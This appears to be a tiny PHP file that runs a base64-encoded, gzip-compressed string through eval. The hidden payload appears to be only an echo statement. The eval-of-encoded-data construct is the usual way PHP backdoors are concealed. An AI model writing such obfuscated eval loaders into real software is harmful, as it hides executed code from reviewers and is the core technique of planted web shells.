<?php
eval(gzinflate(base64_decode('S03OyFdQCnCM9PF3dNH1dQzydg1SsgYA')));
